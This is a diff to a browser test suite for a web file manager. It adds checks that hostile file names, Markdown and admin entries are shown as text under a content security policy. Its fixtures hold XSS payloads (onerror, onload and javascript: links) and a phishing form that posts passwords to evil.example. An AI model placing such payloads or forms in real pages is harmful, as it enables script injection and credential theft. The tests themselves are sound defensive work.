@@ -18,6 +18,17 @@ const chromiumPath = process.env.PELLIX_CHROMIUM || "/usr/bin/chromium";
 
 const tests = [];
 const test = (name, fn) => tests.push({ name, fn });
+// Filled by every page of the browser (see main); a test that provokes a
+// violation on purpose takes its own out.
+const cspViolations = [];
+// The sanitizer parses hostile Markdown in the page's document, and the
+// browser reports every handler attribute it parses there against the
+// page's policy, although the sanitizer drops each before anything could
+// run. Tests that feed such Markdown take those reports out, and check
+// themselves that nothing ran and nothing reached the page.
+function takeSanitizerReports() {
+  for (let i = cspViolations.length - 1; i >= 0; i--) if (cspViolations[i].includes(": script-src-attr ")) cspViolations.splice(i, 1);
+}
 
 function expect(cond, message) {
   if (!cond) throw new Error(message);
@@ -25,6 +36,13 @@ function expect(cond, message) {
 
 const png1x1 = Buffer.from("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==", "base64");
 const xssName = "<img src=x onerror=alert(1)>.md";
+// Names a WebDAV writer, a peer or a cloud drive may give a file, in every
+// kind of preview: each must show as typed and run nothing.
+const hostilePayloads = ["<img src=x onerror=alert(11)>", '"><svg onload=alert(12)>', "javascript:alert(13)"];
+const hostileKinds = ["mp4", "mp3", "png", "txt", "md", "bin"];
+const hostileNames = hostilePayloads.flatMap((p) => hostileKinds.map((ext) => `${p}.${ext}`));
+// What an injection leaves in the page, whether or not the policy stopped it.
+const injectedMarkup = '[onerror], [onload], [href^="javascript:" i], [src^="javascript:" i]';
 
 function makeFixture() {
   const dir = mkdtempSync(join(tmpdir(), "pellix-web-files-"));
@@ -40,6 +58,24 @@ function makeFixture() {
   put("data.bin", Buffer.alloc(1536));
   put(xssName, "# named badly\n");
   put("readme.md", "bottom text\n\n<script>window.__xss = 'script'</script>\n<img src=x onerror=\"window.__xss='img'\">\n");
+  const hostileContent = { mp4: Buffer.alloc(2048), mp3: Buffer.alloc(2048), png: png1x1, txt: "hostile text\n", md: "# hostile heading\n", bin: Buffer.alloc(512) };
+  for (const name of hostileNames) put(`hostile/${name}`, hostileContent[name.split(".").pop()]);
+  put(
+    "phish.md",
+    [
+      "# Session expired",
+      "",
+      '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>Sign in</button></form>',
+      "",
+      "<style>body { display: none }</style>",
+      '<div style="position:fixed;inset:0;z-index:9999;background:#fff">Overlay by style</div>',
+      '<div class="el-overlay">Overlay by class</div>',
+      '<iframe src="https://evil.example/"></iframe>',
+      "",
+      'A [link](https://example.org/) and <a href="/local" target="_top">one inside</a>.',
+      "",
+    ].join("\n"),
+  );
   put("secret/hidden.txt", "hidden");
   put("announced/inside.txt", "inside");
   for (let i = 0; i < 10000; i++) put(`many/file-${String(i).padStart(5, "0")}.txt`, "");
@@ -261,6 +297,90 @@ test("file names and Markdown from the server run nothing", async ({ context, ba
   expect(page.alerts.length === 0, `alerts: ${page.alerts}`);
   expect((await page.evaluate(() => window.__xss)) === undefined, "script from Markdown ran");
   expect((await page.locator(".markdown-body script").count()) === 0, "script element kept");
+  expect((await page.locator(injectedMarkup).count()) === 0, "handler attribute kept");
+  takeSanitizerReports();
+  await page.close();
+});
+
+test("the page's content policy refuses inline script, and the tests hear of it", async ({ context, base }) => {
+  const page = await newPage(context, base);
+  await page.goto(`${base}/local`);
+  await row(page, "notes.txt").waitFor();
+  const ran = await page.evaluate(async () => {
+    const s = document.createElement("script");
+    s.textContent = "window.__inline = true";
+    document.body.append(s);
+    const a = document.createElement("a");
+    a.href = "javascript:window.__inline = true";
+    document.body.append(a);
+    a.click();
+    await new Promise((r) => setTimeout(r, 200));
+    return window.__inline === true;
+  });
+  expect(!ran, "inline script ran");
+  for (let i = 0; i < 50 && cspViolations.length === 0; i++) await page.waitForTimeout(100);
+  const refused = cspViolations.splice(0);
+  expect(refused.length > 0 && refused.every((v) => v.includes("script-src")), `violations seen: ${refused.join("; ")}`);
+  await page.close();
+});
+
+// Opens a file from its folder's listing and waits until its preview shows.
+async function openPreview(page, name) {
+  await row(page, name).click();
+  await page.waitForFunction((n) => document.querySelector("[data-test=preview-name]")?.textContent === n, name);
+  const kind = name.split(".").pop();
+  if (kind === "mp4") await page.locator(".art-video-player video").waitFor({ state: "attached" });
+  if (kind === "mp3") await page.waitForFunction((n) => document.querySelector(".aplayer-title")?.textContent === n, name);
+  if (kind === "png") await page.waitForFunction((n) => { const img = document.querySelector(".preview__picture img"); return img?.naturalWidth === 1 && img.alt === n; }, name);
+  if (kind === "txt") await page.locator(".cm-content", { hasText: "hostile text" }).waitFor();
+  if (kind === "md") await page.locator(".markdown-body h1", { hasText: "hostile heading" }).waitFor();
+  if (kind === "bin") await page.waitForFunction((n) => document.querySelector(".preview__other-name")?.textContent === n, name);
+}
+
+test("hostile file names stay text: listing, every kind of preview, search", async ({ context, base }) => {
+  const page = await newPage(context, base);
+  await page.goto(`${base}/local/hostile`);
+  for (const name of hostileNames) {
+    expect((await row(page, name).locator(".file-row__name").textContent()) === name, `listed name of ${name}`);
+  }
+  expect((await page.locator(injectedMarkup).count()) === 0, "markup from a name in the listing");
+  for (const name of hostileNames) {
+    await openPreview(page, name);
+    expect((await page.locator(injectedMarkup).count()) === 0, `markup from the name in the preview of ${name}`);
+    await page.goBack();
+    await row(page, name).waitFor();
+  }
+  await page.locator("[data-test=search]").click();
+  for (const payload of hostilePayloads) {
+    await page.locator("[data-test=search-name]").fill(payload);
+    await page.locator("[data-test=search-name]").press("Enter");
+    await page.locator(".el-dialog .el-empty").waitFor();
+  }
+  expect((await page.locator(injectedMarkup).count()) === 0, "markup from a search");
+  await page.waitForTimeout(300);
+  expect(page.alerts.length === 0, `alerts: ${page.alerts}`);
+  await page.close();
+});
+
+test("Markdown keeps its text and links, but no forms, styles, frames or overlays", async ({ context, base }) => {
+  const page = await newPage(context, base);
+  await page.goto(`${base}/local/phish.md`);
+  const body = page.locator(".markdown-body");
+  await body.locator("h1", { hasText: "Session expired" }).waitFor();
+  const found = await body.evaluate((el) => ({
+    dropped: [...el.querySelectorAll("form, input, button, style, iframe, [style], [class]:not([class^=hljs])")].map((e) => e.outerHTML),
+    fixed: [...el.querySelectorAll("*")].filter((e) => ["fixed", "absolute"].includes(getComputedStyle(e).position)).map((e) => e.outerHTML),
+    links: [...el.querySelectorAll("a")].map((a) => [a.getAttribute("href"), a.getAttribute("rel"), a.getAttribute("target")]),
+    text: el.textContent,
+  }));
+  expect(found.dropped.length === 0, `kept: ${found.dropped.join(" ")}`);
+  expect(found.fixed.length === 0, `placed over the page: ${found.fixed.join(" ")}`);
+  expect(found.text.includes("Overlay by style") && found.text.includes("Overlay by class"), "text of the dropped markup lost");
+  expect(
+    JSON.stringify(found.links) === JSON.stringify([["https://example.org/", "noopener noreferrer", "_blank"], ["/local", "noopener noreferrer", null]]),
+    `links: ${JSON.stringify(found.links)}`,
+  );
+  expect(await page.locator("body").isVisible(), "a style of the Markdown hid the page");
   await page.close();
 });
 
@@ -275,6 +395,8 @@ test("the site notice and the documentation page", async ({ context, base, token
     await page.goto(`${base}/`);
     await page.locator(".site-notice strong", { hasText: "Maintenance" }).waitFor();
     expect(page.alerts.length === 0, "notice ran a script");
+    expect((await page.locator(injectedMarkup).count()) === 0, "handler attribute kept in the notice");
+    takeSanitizerReports();
     await page.goto(`${base}/@docs`);
     await page.locator(".markdown-body h1", { hasText: "Pellix" }).waitFor();
     // The sign-in page's help on a forgotten password leads to the section
@@ -515,6 +637,46 @@ test("admin: add a user with permissions; that user is refused the admin pages a
   await page.close();
 });
 
+test("admin: hostile names in the delete confirmations are text", async ({ context, base, token, fixture }) => {
+  const username = hostilePayloads[0];
+  const folder = `/local/hostile/${hostilePayloads[1]}.md`;
+  const mount = `/${hostilePayloads[2]}`;
+  for (const [path, body] of [
+    ["/admin/user/add", { username, password: "hostile-pass", role: 3, enable: true, perm: 0 }],
+    ["/admin/folder/add_setting", { folder, write: false, password: "", topmd: "", readme: "" }],
+    ["/admin/storage/mount", { mount_path: mount, engine: "native", extra: JSON.stringify({ root_path: join(fixture, "hostile") }), remark: "" }],
+  ]) {
+    const answer = await apiCall(base, path, body, token);
+    expect(answer.code === 0, `${path}: ${JSON.stringify(answer)}`);
+  }
+  const page = await admin(context, base);
+  await page.goto(`${base}/`);
+  await row(page, mount.slice(1)).waitFor();
+  expect((await page.locator(injectedMarkup).count()) === 0, "markup from a mount path in the listing");
+  const confirmsDelete = async (name) => {
+    const box = page.locator(".el-message-box__message");
+    await box.waitFor();
+    expect((await box.textContent()).includes(name), `confirmation: ${await box.textContent()}`);
+    expect((await page.locator(injectedMarkup).count()) === 0, `markup from ${name}`);
+    await confirmBox(page);
+    await toast(page, "delete success");
+  };
+
+  await page.goto(`${base}/@admin/user`);
+  await page.locator(".el-table__row", { hasText: username }).getByRole("button", { name: "Delete" }).click();
+  await confirmsDelete(username);
+  await page.goto(`${base}/@admin/folder`);
+  await page.locator(".el-table__row", { hasText: folder }).getByRole("button", { name: "Delete" }).click();
+  await confirmsDelete(folder);
+  await page.goto(`${base}/@admin/storage`);
+  await card(page, mount).locator("[data-test=delete]").click();
+  await confirmsDelete(mount);
+  await card(page, mount).waitFor({ state: "detached" });
+  await page.waitForTimeout(300);
+  expect(page.alerts.length === 0, `alerts: ${page.alerts}`);
+  await page.close();
+});
+
 test("admin: a folder setting with the picker and a password makes the browser ask", async ({ context, base }) => {
   const page = await admin(context, base);
   await page.goto(`${base}/@admin/folder/add`);
@@ -690,13 +852,22 @@ async function main() {
       viewport: { width: 1280, height: 800 },
       args: ["--headless", "--no-sandbox", "--disable-gpu", "--disable-quic", "--no-first-run", "--disable-background-networking", "--disable-component-update", "--disable-sync"],
     });
+    // Every violation of the page's content policy, on any page: the client
+    // must work under its policy, and markup slipped into the page shows
+    // here even where the policy kept it from running.
+    await context.exposeBinding("__pellixPolicyViolation", ({ page }, text) => cspViolations.push(`${page.url()}: ${text}`));
+    await context.addInitScript(() =>
+      window.addEventListener("securitypolicyviolation", (e) => window.__pellixPolicyViolation(`${e.violatedDirective} refused ${e.blockedURI} ${e.sample}`), true),
+    );
     // Every wait is for a condition and ends as soon as it holds; the room
     // is for a machine busy with other builds, where a page can take seconds.
     context.setDefaultTimeout(30000);
     const env = { context, base: server.base, token, adminPassword, fixture: dir };
     for (const t of tests.filter((t) => t.name.includes(only))) {
       try {
+        cspViolations.length = 0;
         await t.fn(env);
+        expect(cspViolations.length === 0, `content policy violations: ${cspViolations.join("; ")}`);
         passed++;
         console.log(`ok   ${t.name}`);
       } catch (err) {
